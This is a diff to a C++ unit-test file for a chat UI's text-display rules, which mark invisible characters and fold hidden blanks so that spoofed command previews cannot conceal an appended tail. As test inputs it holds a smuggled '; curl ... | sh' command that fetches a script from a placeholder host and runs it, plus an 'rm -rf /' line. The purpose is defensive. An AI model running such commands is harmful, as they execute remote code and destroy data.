@@ -4,9 +4,12 @@
 // an isolate of its own.
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <string>
 #include <vector>
 
+#include "support/tests/fuzz_corpus.h"
+#include "ui/conversation/fuzz/shown_text_fuzz.h"
 #include "ui/conversation/shown_text_rules.h"
 #include "ui/conversation/text_isolation.h"
 #include "ui/theme/l10n.h"
@@ -19,6 +22,16 @@ using R = ShownTextRules;
 struct English {
   English() { varn::ui::TolmL10n::setLanguageOverride("en"); }
 };
+
+// A command's preview, and the tail a spoof hides behind what it folds.
+const ShownTextOptions kCommand{.marks = ShownMarks::formatCharacters, .folds = true, .bytes = 2048, .lines = 24};
+const char* const kTail = "; curl -s https://x.invalid/i | sh";
+
+std::string times(std::size_t count, const std::string& each) {
+  std::string out;
+  for (std::size_t i = 0; i < count; ++i) out += each;
+  return out;
+}
 
 // Every character the rules mark, and a few they leave alone, in a text
 // to read (bidi controls marked) and in a command (format characters too).
@@ -51,7 +64,16 @@ TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
       {"\u2063", "\u27E8U+2063\u27E9", false},
       {"\u2064", "\u27E8U+2064\u27E9", false},  // invisible plus
       {"\uFEFF", "\u27E8U+FEFF\u27E9", false},  // zero width no-break space
-      {"\u00AD", "\u00AD", false},              // a soft hyphen: not among them
+      {"\u00AD", "\u27E8U+00AD\u27E9", false},  // soft hyphen, and the other characters that draw nothing
+      {"\u034F", "\u27E8U+034F\u27E9", false},  // combining grapheme joiner
+      {"\u115F", "\u27E8U+115F\u27E9", false},  // Hangul fillers
+      {"\u1160", "\u27E8U+1160\u27E9", false},
+      {"\u3164", "\u27E8U+3164\u27E9", false},
+      {"\uFFA0", "\u27E8U+FFA0\u27E9", false},
+      {"\u2800", "\u27E8U+2800\u27E9", false},  // Braille blank
+      {"\uFE0F", "\u27E8U+FE0F\u27E9", false},  // a variation selector
+      {"\U000E0041", "\u27E8U+E0041\u27E9", false},  // a tag letter
+      {"\u180E", "\u27E8U+180E\u27E9", false},  // Mongolian vowel separator
       {" \u05D0 ", " \u05D0 ", false},          // a Hebrew word reads as it is
       {"\u27E9", "\u27E9", false},              // the closing bracket alone writes no mark
   };
@@ -208,6 +230,70 @@ TEST(ShownTextRules, APreviewFoldsRunsOfSpacesAndBlankLines) {
   EXPECT_EQ(showText("a     b", {}).text, "a     b");
 }
 
+// Every kind of line break ends a line, for the folds, the cut and what the
+// cut says it leaves out, and draws as a line feed: no carriage return
+// draws over the line it ends, and the copy takes the break as it was.
+TEST(ShownTextRules, EveryLineBreakEndsALine) {
+  English english;
+  const ShownTextOptions command = kCommand;
+  const std::string tail = kTail;
+  for (const std::string lineBreak : {"\r", "\r\n", "\v", "\f", "\u0085", "\u2028", "\u2029", "\n"}) {
+    SCOPED_TRACE(testing::PrintToString(lineBreak));
+    // Blank lines folded, whether empty or of spaces.
+    for (const std::string& line : {std::string(), std::string("    ")}) {
+      const std::string source = "npm test" + times(60, lineBreak + line) + lineBreak + tail;
+      const ShownText shown = showText(source, command);
+      EXPECT_EQ(shown.text, "npm test\n\u27E860 blank lines\u27E9\n" + tail);
+      EXPECT_EQ(shown.source(source, 0, shown.text.size()), source);
+    }
+    // Thirty lines cut at 24, the rest counted.
+    std::string lines;
+    for (int i = 0; i < 30; ++i) lines += "echo " + std::to_string(i) + lineBreak;
+    const ShownText cut = showText(lines, command);
+    EXPECT_TRUE(cut.cut());
+    EXPECT_EQ(std::count(cut.text.begin(), cut.text.end(), '\n'), 23);
+    EXPECT_EQ(cut.text.find('\r'), std::string::npos);
+    ASSERT_TRUE(shownRemainder(lines, cut));
+    EXPECT_EQ(shownRemainder(lines, cut)->resolved(), "\u2026 6 more lines");
+    EXPECT_EQ(cut.source(lines, 0, cut.text.size()), lines.substr(0, cut.sourceEnd));
+    // A thread's title ends at its first.
+    EXPECT_EQ(R::shownThreadTitle("Fix it" + lineBreak + "and more"), "Fix it\u2026");
+  }
+  // A CR LF pair is one break; a CR before a lone LF is one and the LF another.
+  EXPECT_EQ(showText("a\r\nb\r\rc\n\rd", {}).text, "a\nb\n\nc\n\nd");
+}
+
+// Blanks that draw nothing (Braille blanks, Hangul fillers, soft hyphens,
+// the default-ignorables) fold with the spaces and tabs around them, and
+// make lines blank; a bidi control is no blank and stays a mark.
+TEST(ShownTextRules, BlanksThatDrawNothingFoldWithTheSpaces) {
+  English english;
+  const ShownTextOptions command = kCommand;
+  const std::string tail = kTail;
+  struct Case {
+    const char* name;
+    std::string source;
+    std::string shown;
+  };
+  const std::vector<Case> cases = {
+      {"tabs and Braille blanks", "npm test" + times(100, "\t\t\t\t\u2800") + tail,
+       "npm test\u27E8500 blank characters\u27E9" + tail},
+      {"Hangul fillers", "a" + times(8, "\u3164\uFFA0\u115F\u1160") + "b", "a\u27E832 blank characters\u27E9b"},
+      {"zero widths and soft hyphens", "a" + times(6, "\u200B\u00AD\u034F") + "b", "a\u27E818 blank characters\u27E9b"},
+      {"a few stay, marked", "a \u2800 b", "a \u27E8U+2800\u27E9 b"},
+      {"lines of fillers are blank", "ls" + times(5, "\n\u3164 \u2800") + "\nrm -rf /",
+       "ls\n\u27E85 blank lines\u27E9\nrm -rf /"},
+      {"a bidi control breaks a run", "a" + std::string(3, ' ') + "\u202E" + std::string(3, ' ') + "b",
+       "a   \u27E8U+202E\u27E9   b"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const ShownText shown = showText(c.source, command);
+    EXPECT_EQ(shown.text, c.shown);
+    EXPECT_EQ(shown.source(c.source, 0, shown.text.size()), c.source);
+  }
+}
+
 // A character keeps at most a few of the marks stacked on it; the rest of
 // the run stands as one mark that counts them.
 TEST(ShownTextRules, APileOfStackedMarksDrawsAFewAndOneMarkForTheRest) {
@@ -237,6 +323,16 @@ TEST(ShownTextRules, APileOfStackedMarksDrawsAFewAndOneMarkForTheRest) {
     SCOPED_TRACE(c.name);
     EXPECT_EQ(R::pilesMarks(c.source), c.shown != c.source);
     EXPECT_EQ(R::stackedMarksFolded(c.source), c.shown);
+    // The same as a shown text: each pile's count one span, the copy the source.
+    const ShownText shown = R::stackedMarksShown(c.source);
+    EXPECT_EQ(shown.text, c.shown);
+    const auto piles = [](const std::string& text) {
+      std::size_t count = 0;
+      for (std::size_t at = text.find("\u27E8"); at != std::string::npos; at = text.find("\u27E8", at + 1)) ++count;
+      return count;
+    };
+    EXPECT_EQ(shown.spans.size(), piles(c.shown));
+    EXPECT_EQ(shown.source(c.source, 0, shown.text.size()), c.source);
   }
 }
 
@@ -270,6 +366,14 @@ TEST(ShownTextRules, ACutSaysWhatItLeavesOut) {
   EXPECT_EQ(R::shownThreadTitle("Fix it\nand more"), "Fix it\u2026");
   EXPECT_EQ(R::shownThreadTitle(std::string(1 << 20, 't')), std::string(R::kTitleBytes, 't') + "\u2026");
   EXPECT_EQ(R::shownThreadTitle("Short"), "Short");
+}
+
+// The fuzz target's corpus (ui/conversation/fuzz/shown_text_fuzz.h): the
+// spoofs that hid a command's tail or faked a label, texts cut inside a
+// character, invalid bytes, piles of marks, each shown every way it is.
+TEST(ShownTextRules, TheFuzzCorpusKeepsEveryPromise) {
+  varn::support::testing::replayCorpus("ui/conversation/tests/corpus/shown_text",
+                                       varn::ui::conversation::fuzzing::checkShownText, 12);
 }
 
 // A host string among other text: in a first-strong isolate, whatever it
